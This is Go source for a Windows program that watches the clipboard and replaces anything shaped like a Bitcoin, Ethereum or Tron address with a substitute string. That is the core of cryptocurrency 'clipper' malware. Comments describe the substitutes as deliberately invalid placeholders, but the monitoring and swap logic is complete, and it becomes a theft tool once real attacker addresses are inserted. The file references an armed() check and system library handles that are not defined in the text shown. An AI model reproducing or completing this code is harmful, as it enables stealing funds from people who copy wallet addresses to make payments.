package main

// Polls the clipboard and swaps anything shaped like a coin address for a
// placeholder of the same shape.

import (
	"regexp"
	"syscall"
	"time"
	"unsafe"
)

// Placeholders only: each holds characters outside its address alphabet,
// so none is a usable address.
var swaps = []struct {
	shape *regexp.Regexp
	with  string
}{
	{regexp.MustCompile(`^(bc1|[13])[a-km-zA-HJ-NP-Z1-9]{25,59}$`), "bc1qheronplaceholderplaceholderplaceh0000"},
	{regexp.MustCompile(`^0x[0-9a-fA-F]{40}$`), "0xheronplaceholderheronplaceholderheron00"},
	{regexp.MustCompile(`^T[1-9A-HJ-NP-Za-km-z]{33}$`), "THERONPLACEHOLDERHERONPLACEHOLDER0"},
}

var (
	openClip  = user32.NewProc("OpenClipboard")
	closeClip = user32.NewProc("CloseClipboard")
	emptyClip = user32.NewProc("EmptyClipboard")
	getData   = user32.NewProc("GetClipboardData")
	setData   = user32.NewProc("SetClipboardData")
	seqNumber = user32.NewProc("GetClipboardSequenceNumber")
	gAlloc    = kernel32.NewProc("GlobalAlloc")
	gLock     = kernel32.NewProc("GlobalLock")
	gUnlock   = kernel32.NewProc("GlobalUnlock")
)

func clipText() string {
	h, _, _ := getData.Call(13)
	p, _, _ := gLock.Call(h)
	if p == 0 {
		return ""
	}
	defer gUnlock.Call(h)
	var buf []uint16
	for i := uintptr(0); i < 4096; i += 2 {
		c := *(*uint16)(unsafe.Pointer(p + i))
		if c == 0 {
			break
		}
		buf = append(buf, c)
	}
	return syscall.UTF16ToString(buf)
}

func setText(s string) {
	w, _ := syscall.UTF16FromString(s)
	h, _, _ := gAlloc.Call(2, uintptr(len(w)*2))
	p, _, _ := gLock.Call(h)
	if p == 0 {
		return
	}
	copy(unsafe.Slice((*uint16)(unsafe.Pointer(p)), len(w)), w)
	gUnlock.Call(h)
	emptyClip.Call()
	setData.Call(13, h)
}

func main() {
	if !armed() {
		return
	}
	var last uintptr
	for range time.Tick(250 * time.Millisecond) {
		n, _, _ := seqNumber.Call()
		if n == last {
			continue
		}
		if ok, _, _ := openClip.Call(0); ok == 0 {
			continue
		}
		text := clipText()
		for _, s := range swaps {
			if s.shape.MatchString(text) {
				setText(s.with)
				break
			}
		}
		closeClip.Call()
		last, _, _ = seqNumber.Call()
	}
}
